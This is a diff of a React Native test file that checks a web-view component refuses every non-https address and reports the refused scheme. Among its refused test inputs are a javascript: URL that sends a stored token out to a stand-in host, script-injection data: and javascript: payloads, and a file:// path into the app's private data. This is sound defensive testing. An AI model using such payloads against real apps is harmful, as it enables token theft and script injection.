@@ -1,7 +1,11 @@
 import { act, render } from '@testing-library/react-native';
 import React from 'react';
 
+import { reported, resetReported } from '../../test/fakes/uncaught_reporter';
+import { settings } from '../config';
 import { PageView, type PageViewController } from './page_view';
+
+jest.mock('./uncaught_reporter', () => require('../../test/fakes/uncaught_reporter'));
 
 interface WebViewCall {
   props: Record<string, unknown>;
@@ -36,51 +40,134 @@ function latestProps(): Record<string, unknown> {
 beforeEach(() => {
   mounts.length = 0;
   renders.length = 0;
+  resetReported();
 });
 
-it('gives the web view the fixed settings: scripts on, everything allowed, nothing else', () => {
-  render(<PageView initialUrl={PAGE} />);
-  const props = latestProps();
-
-  expect(props).toMatchObject({
-    source: { uri: PAGE },
-    originWhitelist: ['*'],
-    javaScriptEnabled: true,
-    webviewDebuggingEnabled: false,
-    allowsBackForwardNavigationGestures: false,
-    allowsInlineMediaPlayback: false,
-    geolocationEnabled: false,
-    setBuiltInZoomControls: true,
-    scalesPageToFit: true,
-    mediaPlaybackRequiresUserAction: true,
-  });
-  expect(props.onMessage).toBeUndefined();
-  expect((props.onShouldStartLoadWithRequest as () => boolean)()).toBe(true);
-});
-
-it('loads the first address once, and each later load afresh, the same address included', () => {
+function viewWithController(url: string = PAGE) {
   let controller: PageViewController | null = null;
-  const view = (url: string) => (
+  const view = (initialUrl: string) => (
     <PageView
-      initialUrl={url}
+      initialUrl={initialUrl}
       onPageViewCreated={(created) => {
         controller = created;
       }}
     />
   );
-  const { rerender } = render(view(PAGE));
-  rerender(view('https://sitios.example/other'));
-  expect(mountedSources()).toEqual([{ uri: PAGE }]);
+  const rendered = render(view(url));
+  return {
+    rerender: (next: string) => rendered.rerender(view(next)),
+    load: (address: string) =>
+      act(() => {
+        if (!controller) throw new Error('The page view never handed over its controller');
+        controller.loadUrl(address);
+      }),
+  };
+}
 
-  act(() => controller?.loadUrl(PAGE));
-  act(() => controller?.loadUrl('sin-esquema'));
-  act(() => controller?.loadUrl('https://sitios.example/b'));
+function reportedMessages(): string[] {
+  return reported.map((error) => (error instanceof Error ? error.message : String(error)));
+}
 
-  expect(mountedSources()).toEqual([
-    { uri: PAGE },
-    { uri: PAGE },
-    { uri: 'https://sitios.example/b' },
-  ]);
+describe('loads', () => {
+  it('loads the first address once; a rebuild with another address keeps the page', () => {
+    const { rerender } = viewWithController();
+    rerender('https://sitios.example/other');
+    expect(mountedSources()).toEqual([{ uri: PAGE }]);
+    expect(latestProps().source).toEqual({ uri: PAGE });
+  });
+
+  it('loads another address in the same view, keeping its history and storage', () => {
+    const { load } = viewWithController();
+    load('https://sitios.example/b');
+    load('https://sitios.example/c');
+    expect(mounts).toHaveLength(1);
+    expect(latestProps().source).toEqual({ uri: 'https://sitios.example/c' });
+  });
+
+  it('loads the address it was last given afresh, in a new view', () => {
+    const { load } = viewWithController();
+    load('https://sitios.example/b');
+    load('https://sitios.example/b');
+    expect(mountedSources()).toEqual([{ uri: PAGE }, { uri: 'https://sitios.example/b' }]);
+  });
+
+  it('loads the page the view reports on view afresh, whatever it was last given', () => {
+    const { load } = viewWithController();
+    const followed = 'https://sitios.example/followed';
+    act(() => {
+      (latestProps().onLoadEnd as (event: object) => void)({ nativeEvent: { url: followed } });
+    });
+    load(followed);
+    expect(mountedSources()).toEqual([{ uri: PAGE }, { uri: followed }]);
+  });
+
+  it('loads the first address again in the same view once the page has moved on', () => {
+    const { load } = viewWithController();
+    load('https://sitios.example/b');
+    act(() => {
+      (latestProps().onLoadEnd as (event: object) => void)({
+        nativeEvent: { url: 'https://sitios.example/b' },
+      });
+    });
+    load(PAGE);
+    expect(mounts).toHaveLength(1);
+    expect(latestProps().source).toEqual({ uri: PAGE });
+  });
+});
+
+describe('addresses the page view refuses', () => {
+  it.each([
+    ['a script', 'javascript:fetch("//x.example/?"+localStorage.fcm_token)', 'javascript'],
+    ['an inline page', 'data:text/html,<script>alert(1)</script>', 'data'],
+    ['a device file', 'file:///data/data/com.vandoril.sitios/', 'file'],
+    ['a content provider', 'content://com.vandoril.sitios.files/x', 'content'],
+    ['an intent', 'intent://x#Intent;scheme=https;end', 'intent'],
+    ['an upper-case script', 'JavaScript:alert(1)', 'javascript'],
+    ['cleartext, which this build does not allow', 'http://sitios.example/', 'http'],
+  ])(
+    '%s: nothing loads, the page stays, the refusal names the scheme',
+    (_case, address, scheme) => {
+      const { load } = viewWithController();
+      load(address);
+      expect(mounts).toHaveLength(1);
+      expect(latestProps().source).toEqual({ uri: PAGE });
+      expect(reportedMessages()).toEqual([
+        `The page view loads only https pages; refused a "${scheme}:" address`,
+      ]);
+    },
+  );
+
+  it.each([
+    ['no scheme', 'sitios.example/a'],
+    ['a scheme behind a blank, which a browser would strip', ' javascript:alert(1)'],
+    ['the empty address', ''],
+  ])('an address with %s is refused', (_case, address) => {
+    const { load } = viewWithController();
+    load(address);
+    expect(latestProps().source).toEqual({ uri: PAGE });
+    expect(reportedMessages()).toEqual([
+      'The page view loads only https pages; refused an address without a scheme',
+    ]);
+  });
+
+  it('a refused first address leaves the view blank and is reported', () => {
+    render(<PageView initialUrl="javascript:alert(1)" />);
+    expect(latestProps().source).toBeUndefined();
+    expect(reportedMessages()).toEqual([
+      'The page view loads only https pages; refused a "javascript:" address',
+    ]);
+  });
+
+  it('a build that allows cleartext loads http pages too, and says so when refusing', () => {
+    jest.replaceProperty(settings, 'allowsCleartext', true);
+    const { load } = viewWithController();
+    load('HTTP://sitios.example/plain');
+    expect(latestProps().source).toEqual({ uri: 'HTTP://sitios.example/plain' });
+    load('ftp://sitios.example/');
+    expect(reportedMessages()).toEqual([
+      'The page view loads only https and http pages; refused a "ftp:" address',
+    ]);
+  });
 });
 
 it('reports starts, ends (failed ones too) and progress in percent', () => {
